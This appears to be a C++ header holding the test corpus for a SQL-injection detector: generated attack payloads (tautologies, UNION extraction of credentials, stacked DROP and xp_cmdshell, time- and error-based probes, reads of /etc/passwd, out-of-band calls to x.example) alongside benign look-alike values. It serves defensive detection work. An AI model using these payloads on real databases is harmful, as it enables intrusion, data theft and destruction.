// detect_corpus.hpp: the generated SQL-injection payloads and the benign values from which
// tools/detect_gen derives the attack shapes of src/detect_table.cpp. The peer test reads the
// same sets, so the table and the agreement figures come from one place. Start-up-style code.
#pragma once
#include <cctype>
#include <string>
#include <vector>

#include "detect.hpp"

namespace detect_corpus
{

struct payload {
    std::string text;
    int context; // the quoting context the payload is written for
};

// '^' in a template stands for the spacing between words, so that each payload can be written
// out with each spacing; no template uses '^' for XOR.
inline const std::vector<std::string>& cores()
{
    static const std::vector<std::string> list = {
        "", // the break-out alone, with the suffix cutting off the query: admin'--
        // tautologies and plain boolean tests
        "^or^1=1",
        "^or^1",
        "^or^true",
        "^or^2>1",
        "^or^1^like^1",
        "^or^1^between^0^and^2",
        "^or^'a'='a'",
        "^or^1<>2",
        "^or^not^1=2",
        "^||^1=1",
        "^or^1^in^(1)",
        "^or^3-2=1",
        "^or^isnull(null)",
        "^or^exists(select^1)",
        "^or^1=1^limit^1",
        "^and^1=1",
        "^and^1=2",
        "^and^1",
        "^or^0=0",
        "^or^(1=1)",
        "^or^x=x",
        "^or^a.b=a.b",
        "^or^@@version>0",
        "^or^1^is^not^null",
        "^and^0",
        "^&&^1=1",
        "^or^-1=-1",
        "^xor^1",
        "^or^'1'",
        "^or^1=1^and^2=2",
        "^or^(1=1",
        "^or^((1=1",
        "^and^(1=1",
        "^and^1=1^or^1=1",
        "^or^id^is^not^null",
        "^or^1^regexp^1",
        // UNION SELECT
        "^union^select^1",
        "^union^select^1,2,3",
        "^union^all^select^null,null,null",
        "^union^select^username,password^from^users",
        "^union^select^@@version",
        "^union^select^version(),user()",
        "^union^distinct^select^1",
        "^union^(select^1,2)",
        "^union^select^1^from^dual",
        "^union^select^table_name^from^information_schema.tables",
        "^union^select^1^into^outfile^'/tmp/x'",
        "^union^select^char(65)",
        "^union^select^0x41",
        "^union^select^'a','b'",
        "^union^select^*^from^users",
        "^union^select^null",
        "^union^select^group_concat(table_name)^from^information_schema.tables",
        // stacked queries
        ";^drop^table^users",
        ";^select^1",
        ";^select^pg_sleep(5)",
        ";^waitfor^delay^'0:0:5'",
        ";^exec^xp_cmdshell^'dir'",
        ";^exec^master..xp_dirtree^'\\\\x.example\\a'",
        ";^shutdown",
        ";^insert^into^users^values(1,'a')",
        ";^update^users^set^role='admin'",
        ";^delete^from^users",
        ";^declare^@s^varchar(99)",
        ";^create^table^t(a^int)",
        ";^truncate^table^logs",
        ";^alter^table^users^add^x^int",
        ";^select^*^from^users",
        ";^exec('select^1')",
        ";^execute^immediate^'select^1'",
        // time-based
        "^and^sleep(5)",
        "^or^sleep(5)",
        "^and^benchmark(5000000,md5(1))",
        "^or^pg_sleep(5)",
        "^and^if(1=1,sleep(5),0)",
        "^and^(select^sleep(5))",
        "^and^1=(select^1^from^pg_sleep(5))",
        "^and^(select^*^from^(select(sleep(5)))a)",
        "^waitfor^delay^'0:0:5'",
        "^and^dbms_pipe.receive_message('a',5)=1",
        "^or^randomblob(100000000)",
        "^and^sleep(5)=0",
        "^or^if(1,sleep(5),0)",
        // error-based
        "^and^extractvalue(1,concat(0x7e,version()))",
        "^and^updatexml(1,concat(0x7e,user()),1)",
        "^and^1=convert(int,@@version)",
        "^and^exp(~(select^*^from^(select^user())x))",
        "^and^(select^1^from^(select^count(*),concat(version(),floor(rand(0)*2))x^from^"
        "information_schema.tables^group^by^x)a)",
        "^and^cast(version()^as^int)=1",
        "^and^1=ctxsys.drithsx.sn(1,user)",
        "^or^1^group^by^concat(version(),floor(rand(0)*2))^having^min(0)",
        "^and^geometrycollection((select^*^from(select^*^from(select^user())a)b))",
        "^and^1=cast(@@version^as^int)",
        "^and^row(1,1)>(select^count(*),1)",
        // out-of-band
        "^and^load_file(concat('\\\\\\\\',version(),'.x.example\\\\a'))",
        "^union^select^load_file('/etc/passwd')",
        "^and^(select^utl_http.request('http://x.example/')^from^dual)^is^not^null",
        "^and^utl_inaddr.get_host_address('x.example')^is^null",
        ";^copy^(select^'')^to^program^'nslookup^x.example'",
        // blind inference
        "^and^substring(version(),1,1)=5",
        "^and^ascii(substr(user(),1,1))>64",
        "^and^(select^count(*)^from^users)>0",
        "^and^length(database())=8",
        "^and^mid(version(),1,1)='5'",
        "^and^ord(mid(user(),1,1))>100",
        "^and^(select^1)=1",
        "^and^substring(@@version,1,1)=5",
        "^and^length(@@version)>1",
        "^and^ascii(@@hostname)>0",
        "^rlike^(select^(case^when^(1=1)^then^1^else^0x28^end))",
        "^like^(select^1)",
        "^=(select^1)",
        "^and^1=(select^count(*)^from^users)",
        "^and^1^in^(select^1)",
        // a chain of comparisons whose last operand MySQL must call to compare
        "^<^a^>^sleep(5)",
        "^>^a^<^benchmark(5000000,md5(1))",
        // clauses appended to the application's query
        "^order^by^1",
        "^order^by^10",
        "^group^by^1",
        "^having^1=1",
        "^procedure^analyse()",
        "^limit^1,1",
        "^into^outfile^'/tmp/x'",
        "^order^by^1^desc",
    };
    return list;
}

// Tails whose last string is left open for the application's own closing quote; written with
// single quotes and turned into double quotes for that context.
inline const std::vector<std::string>& open_tails()
{
    static const std::vector<std::string> list = {
        "^or^'1'='1",
        "^or^'x'<>'y",
        "^and^'a'='a",
        "^or^'1",
        "^or^''='",
        "^or^1=1^or^'1'='1",
        "^or^username^like^'%",
        "^or^('a'='a",
        "^and^('1'='1",
        "^or^(('1'='1",
        "^or^('a'='a",
        "^and^('1'='1",
        "^or^(('1'='1",
        "^and^1=1^and^'a'='a",
        "^or^'a'^like^'a",
        "^and^'1'='2",
        "^union^select^1,'2",
        "^or^sleep(5)^or^'",
        "^and^sleep(5)^and^'1'='1",
        ";^drop^table^users;^select^'",
    };
    return list;
}

inline const std::vector<std::string>& suffixes()
{
    static const std::vector<std::string> list = {"",     "^--", "--^-",   "#",  "/*",
                                                  "^--+", ";",   ";^--^-", "--", "^#"};
    return list;
}

// What stands before the break-out: a value the application expects, and closing brackets.
inline const std::vector<std::string>& prefixes()
{
    static const std::vector<std::string> list = {"",    "1", "-1",    "0", "1)",
                                                  "1))", ")", "admin", "%", "999"};
    return list;
}

inline const std::vector<std::string>& spacings()
{
    static const std::vector<std::string> list = {" ",     "  ",   "\t",   "\n",  "/**/",
                                                  "/*x*/", "\r\n", "--\n", "#\n", " /**/ "};
    return list;
}

inline std::string spaced(const std::string& t, const std::string& space)
{
    std::string out;
    for (char c : t) {
        if (c == '^')
            out += space;
        else
            out += c;
    }
    return out;
}

// 0 lower case as written, 1 upper case, 2 alternating case.
inline std::string cased(const std::string& t, int how)
{
    std::string out = t;
    int k = 0;
    for (char& c : out) {
        if (std::isalpha(static_cast<unsigned char>(c)) == 0)
            continue;
        bool upper = how == 1 || (how == 2 && (k++ % 2) == 0);
        c = static_cast<char>(upper ? std::toupper(static_cast<unsigned char>(c))
                                    : std::tolower(static_cast<unsigned char>(c)));
    }
    return out;
}

// MySQL runs the body of /*! ... */: attackers wrap keywords in it to slip past filters.
inline std::string versioned(const std::string& t)
{
    std::string out;
    for (size_t i = 0; i < t.size();) {
        if (t.compare(i, 5, "union") == 0) {
            out += "/*!union*/";
            i += 5;
        } else if (t.compare(i, 6, "select") == 0) {
            out += "/*!50000select*/";
            i += 6;
        } else {
            out += t[i++];
        }
    }
    return out;
}

inline std::string to_double_quotes(std::string t)
{
    for (char& c : t)
        if (c == '\'')
            c = '"';
    return t;
}

// Whole values that are SQL expressions themselves, pasted bare where the application puts a
// number or an expression: function calls that build strings or stall the server, and tests
// that compare two numbers and join a second test, the shape of a tautology.
inline const std::vector<std::string>& expressions()
{
    static const std::vector<std::string> list = {
        "char(65)+char(66)",
        "char(65)||char(66)",
        "concat(0x3a,version())",
        "concat(0x7e,user(),0x7e)",
        "benchmark(10000000,md5(1))",
        "sleep(5)",
        "md5(1)",
        "char(65)",
        "ascii(substring(version(),1,1))",
        "3^<^5^and^7^>^2",
        "1=1^and^2=2",
        "2>1^or^1<2",
        "1<>2^or^3=3",
    };
    return list;
}

// Text that stands before a whole-value expression where a header or a log line is pasted
// into a query as a whole: a word, a number, a product token (it folds to a word).
inline const std::vector<std::string>& leaders()
{
    static const std::vector<std::string> list = {"x^", "1^", "Mozilla/5.0^"};
    return list;
}

// What follows such text: a call with one argument, and a clause keyword with its bracketed
// string operand (the rows of an INSERT, a filter). Calls of several arguments and brackets
// holding a subquery lose their shape in the five tokens kept, and the reference engine
// passes them there too.
inline const std::vector<std::string>& led()
{
    static const std::vector<std::string> list = {
        "char(65)+char(66)", "char(65)||char(66)",
        "sleep(5)",          "md5(1)",
        "char(65)",          "ascii(substring(version(),1,1))",
        "values('a')",       "values('a','b')",
        "where('a')",        "from('a')",
        "into('a')",         "require('a')",
        "as('a')",           "where('a'='a')",
    };
    return list;
}

// Every template once, as written with plain spaces; with all_variants, each also in every
// spacing, in upper and alternating case, and with versioned comments.
inline std::vector<payload> attacks(bool all_variants)
{
    std::vector<std::string> shapes; // template text, context
    std::vector<int> shape_context;
    for (const std::string& pre : prefixes()) {
        for (const std::string& core : cores()) {
            for (const std::string& suf : suffixes()) {
                // numeric context: the value is pasted bare, where a number stood
                if (!pre.empty() && pre != "admin" && pre != "%") {
                    shapes.push_back(pre + core + suf);
                    shape_context.push_back(DETECT_SQLI_AS_IS);
                }
                shapes.push_back(pre + "'" + core + suf);
                shape_context.push_back(DETECT_SQLI_SINGLE_QUOTE);
                shapes.push_back(pre + "')" + core + suf);
                shape_context.push_back(DETECT_SQLI_SINGLE_QUOTE);
                shapes.push_back(pre + "\"" + to_double_quotes(core + suf));
                shape_context.push_back(DETECT_SQLI_DOUBLE_QUOTE);
                shapes.push_back(pre + "\")" + to_double_quotes(core + suf));
                shape_context.push_back(DETECT_SQLI_DOUBLE_QUOTE);
            }
        }
        for (const std::string& tail : open_tails()) {
            shapes.push_back(pre + "'" + tail);
            shape_context.push_back(DETECT_SQLI_SINGLE_QUOTE);
            shapes.push_back(pre + "')" + tail);
            shape_context.push_back(DETECT_SQLI_SINGLE_QUOTE);
            shapes.push_back(pre + "\"" + to_double_quotes(tail));
            shape_context.push_back(DETECT_SQLI_DOUBLE_QUOTE);
            shapes.push_back(pre + "\")" + to_double_quotes(tail));
            shape_context.push_back(DETECT_SQLI_DOUBLE_QUOTE);
        }
    }
    for (const std::string& e : expressions()) {
        for (const std::string& suf : suffixes()) {
            shapes.push_back(e + suf);
            shape_context.push_back(DETECT_SQLI_AS_IS);
        }
    }
    for (const std::string& lead : leaders()) {
        for (const std::string& e : led()) {
            for (const std::string& suf : suffixes()) {
                shapes.push_back(lead + e + suf);
                shape_context.push_back(DETECT_SQLI_AS_IS);
            }
        }
    }
    std::vector<payload> out;
    for (size_t i = 0; i < shapes.size(); i++) {
        const std::string& t = shapes[i];
        int ctx = shape_context[i];
        std::string plain = spaced(t, " ");
        // A leading space is how the template joins a value; with no value before it, the
        // payload starts at the keyword.
        if (!plain.empty() && plain[0] == ' ')
            plain.erase(0, 1);
        out.push_back({plain, ctx});
        if (!all_variants)
            continue;
        for (const std::string& sp : spacings())
            for (int how = 0; how < 3; how++)
                out.push_back({cased(spaced(t, sp), how), ctx});
        out.push_back({spaced(versioned(t), " "), ctx});
    }
    return out;
}

inline std::vector<std::string> benign()
{
    std::vector<std::string> out = {
        // names and words with apostrophes and quotes
        "O'Brien",
        "D'Angelo",
        "O'Neil-Smith",
        "Mary-Jane O'Connor",
        "L'Oreal",
        "Rock 'n' roll",
        "it's",
        "don't stop",
        "the 80's",
        "Joe's Pizza",
        "'quoted'",
        "\"quoted\"",
        "5' 11\"",
        "12\" pizza",
        "rock'n'roll",
        "Ma'am",
        "y'all",
        "O'Reilly & Sons",
        "I'm here",
        "can't",
        "'tis the season",
        "Shaquille O'Neal",
        "d'Artagnan",
        "McDonald's",
        "\"Hello,\" she said.",
        "He said \"no\" and left",
        "'",
        "\"",
        "''",
        "\"\"",
        "it's \"fine\"",
        "the \"best\" one's",
        "6'2\"",
        "Jack O'Lantern's",
        "it's a 'test'",
        "you're 'it'",
        // prose with SQL words
        "Select the best option from the list",
        "Union of workers",
        "order by phone or email",
        "drop me a line",
        "Tom and Jerry",
        "black or white",
        "1 or 2 people",
        "this is not a drill",
        "like it or not",
        "in and out",
        "between you and me",
        "updated the table",
        "delete this message",
        "insert coin to continue",
        "where are you?",
        "Having fun; not much else",
        "null and void",
        "true or false",
        "the end",
        "case closed",
        "if you can",
        "top 10 songs",
        "left or right",
        "from 9 to 5",
        "sleep well",
        "version 2.0",
        "benchmark results",
        "char count",
        "exec summary",
        "all or nothing",
        "as is",
        "select a seat",
        "group by group",
        "order now",
        "one and only",
        "rock and roll",
        "Is it true?",
        "Set the table for 4",
        "show me more",
        "I want to update my address",
        "Please delete my account",
        "union station",
        "Where is the exit",
        "values and ethics",
        "Ladies and gentlemen",
        "Terms and conditions",
        "either 1 or 2",
        "yes or no?",
        "Me and you",
        "The select committee met on Monday",
        "Declare your income",
        "buy 2 and get 1 free",
        "call me maybe",
        "create an account",
        "grant access",
        "end of story",
        "when in Rome",
        "Then and now",
        "case 1 of 3",
        "by the way",
        "to be or not to be",
        "Are you in?",
        "for sale by owner",
        "order 66",
        "not bad, not good",
        "Come in and sit down",
        "1 and 2",
        "3 or more",
        "Room 101 or 102",
        "dogs and cats and birds",
        "salt & pepper",
        "Tom & Jerry",
        "this, that, and the other",
        "A or B",
        "R or python",
        "Java or C",
        "high or low",
        "true and tested",
        "I like turtles",
        "like this",
        "in (parentheses)",
        "see (below)",
        "(optional)",
        "one (1) item",
        "x (y) z",
        "hello world",
        "good morning (and good night)",
        "f(x) = x + 1",
        "sin(x)",
        "max(a, b)",
        "count(words)",
        "print(\"hi\")",
        "len(s)",
        "Is null a value?",
        "null",
        "none",
        "n/a",
        "N/A",
        "TBD",
        "select",
        "union",
        "or",
        "and",
        "from",
        "drop",
        "SELECT",
        "Union",
        "Order",
        "Exec",
        "having",
        "sleep",
        // search strings with symbols
        "c++ vs c#",
        "50% off",
        "a & b",
        "1+1=2",
        "x > y",
        "100$",
        "price < 20",
        "a=b",
        "q=search&page=2",
        "foo-bar",
        "foo_bar",
        "--",
        "..",
        "../",
        "...",
        "?",
        "!!!",
        "#ff0000",
        "#1 hit",
        "C#",
        "F#",
        "a/b",
        "key:value",
        "50/50",
        "(555) 123-4567",
        "+1 555 1234",
        "it's -- really -- good",
        "hello -- world",
        "wait...",
        "a -> b",
        "<3",
        ":-)",
        ";-)",
        ":)",
        "x=1",
        "x = y",
        "2 > 1",
        "1 < 2",
        "a != b",
        "1-2",
        "1 - 2",
        "10-20",
        "1/2",
        "3*4",
        "2^8",
        "5 % 2",
        "#hashtag",
        "# heading",
        "-- signature",
        "--verbose",
        "-v --help",
        "/* not a comment */",
        "C:/temp",
        "*.txt",
        "a*b",
        "@user",
        "@home",
        "user@",
        "100 % sure",
        "~/notes",
        "$HOME",
        "${var}",
        "[x]",
        "{a}",
        "a|b",
        "a||b",
        "&&",
        "a && b",
        "semi;colon",
        "1;2;3",
        "a;b;c",
        "key=value; other=thing",
        "1,2,3",
        "x, y, z",
        "= 5",
        "== 5",
        "-5",
        "+5",
        "!important",
        "~",
        "`code`",
        "\\n",
        "\\",
        "tel: +44 (0)20 1234 5678",
        "1.",
        "end.",
        "a.b.c",
        "v1.2.3",
        "v1.2.3-beta+build",
        "3.14",
        "-0.5",
        "1e10",
        "1E-5",
        "0x1F",
        "0xdeadbeef",
        "1,234,567",
        "1.234,56",
        "100%",
        "42",
        "0",
        "-7",
        "007",
        "12345678901234567890",
        "1 2 3",
        "1, 2",
        "(1)",
        "((2))",
        "[1]",
        "1)",
        "2)",
        "a)",
        "1) first 2) second",
        // JSON, paths, URLs, mail, dates, encoded blobs
        "{\"a\":1}",
        "{\"name\":\"O'Brien\",\"age\":30}",
        "[1,2,3]",
        "[\"a\",\"b\"]",
        "{\"q\":\"select\"}",
        "{\"x\":null,\"y\":true}",
        "{}",
        "[]",
        "{\"a\":{\"b\":[1,2]}}",
        "{\"msg\":\"it's ok\"}",
        "{'a': 1}",
        "['x', 'y']",
        "\"key\": \"value\"",
        "/usr/local/bin",
        "C:\\Windows\\System32",
        "../images/a.png",
        "/api/v1/users/42",
        "./config.yaml",
        "~/docs",
        "/a/b/../c",
        "\\\\server\\share",
        "file.tar.gz",
        "john.doe@example.com",
        "a+b@x.org",
        "first.last@sub.example.co.uk",
        "http://example.com/?a=1&b=2",
        "https://x.example/path#frag",
        "https://example.com/search?q=o%27brien",
        "ftp://files.example.org/pub/",
        "2024-01-31",
        "31/01/2024",
        "12:30:45",
        "2024-01-31T12:30:45Z",
        "Mon, 01 Jan 2024 00:00:00 GMT",
        "1/1/2000",
        "Jan 1, 2000",
        "10am-5pm",
        "SGVsbG8gV29ybGQ=",
        "dGVzdA==",
        "eyJhbGciOiJIUzI1NiJ9.eyJzdWIiOiIxIn0.abc_-def",
        "YWJjZGVmZ2hpamtsbW5vcHFyc3R1dnd4eXo=",
        "Zm9vYmFy",
        "aGk/Pz8+Pg==",
        "550e8400-e29b-41d4-a716-446655440000",
        "d41d8cd98f00b204e9800998ecf8427e",
        "SKU-123-ABC",
        "ID: 12345",
        "Re: hello",
        "Mr. & Mrs. Smith",
        "AT&T",
        "R&D",
        "yes/no",
        "session=abc123; path=/",
        "en-US,en;q=0.5",
        "gzip, deflate, br",
        "text/html,application/xhtml+xml;q=0.9,*/*;q=0.8",
        "Mozilla/5.0 (X11; Linux x86_64) AppleWebKit/537.36 (KHTML, like Gecko) Chrome/120.0 "
        "Safari/537.36",
        "Mozilla/5.0 (Windows NT 10.0; Win64; x64; rv:121.0) Gecko/20100101 Firefox/121.0",
        "curl/8.5.0",
        "max-age=0",
        "no-cache",
        "bytes=0-1023",
        "W/\"abc123\"",
        "application/json; charset=utf-8",
        "multipart/form-data; boundary=----x",
        "attachment; filename=\"report.pdf\"",
        "Basic dXNlcjpwYXNz",
        "Bearer abc.def.ghi",
        // plural possessives before a bracket or a semicolon
        "(the Joneses')",
        "(see the users' guide)",
        "my parents'; your parents'",
        "FreeType code. (`credits')",
        // a number and the anchor of a link, as pasted from an address: MySQL's comment, no SQL
        "3#reply",
        "12#comments",
        "2#section-4",
        // comparisons of names, as prose and formulas write them
        "x < y and y < z",
        // a bracketed number after words and after a product token, as prose and user agents
        // write them: no function is called
        "see table (3)",
        "Chapter one (1)",
        "e.g. (1)",
        "Mozilla/5.0 (1)",
        "Mozilla/5.0 foo(1)",
        "item (2) of (3)",
        "version 2.0 (beta)",
        // markup and style that quotes colours and anchors
        "<font color=\"#ff0000\">",
        "<a href=\"#top\">top</a>",
        "<a href='#'>x</a>",
        "style=\"color:#fff\"",
        "color: '#336699'",
        "<td bgcolor=\"#eee\">",
        "1; mode=block",
        "nosniff",
        "keep-alive",
        "*",
        "/",
        "#",
        "-",
        "+",
        "=",
        ";",
        ",",
        "@",
        "(",
        ")",
        "'",
        "%",
    };
    // Names and prose in the frames that forms and search boxes give them.
    const std::vector<std::string> names = {"O'Brien", "D'Angelo",      "O'Neil",    "it's",
                                            "Joe's",   "rock 'n' roll", "\"quoted\""};
    const std::vector<std::string> frames = {
        "%",      "Dear %,", "% said hello", "%'s book", "Mr %", "% and %",     "% or %",
        "(%)",    "%, %",    "% - %",        "% 1",      "1 %",  "% #1",        "% (2)",
        "% -- %", "%.",      "% & co",       "% = %",    "%; %", "% 2024-01-01"};
    for (const std::string& name : names) {
        for (const std::string& frame : frames) {
            std::string v;
            for (char c : frame) {
                if (c == '%')
                    v += name;
                else
                    v += c;
            }
            out.push_back(v);
        }
    }
    return out;
}

} // namespace detect_corpus
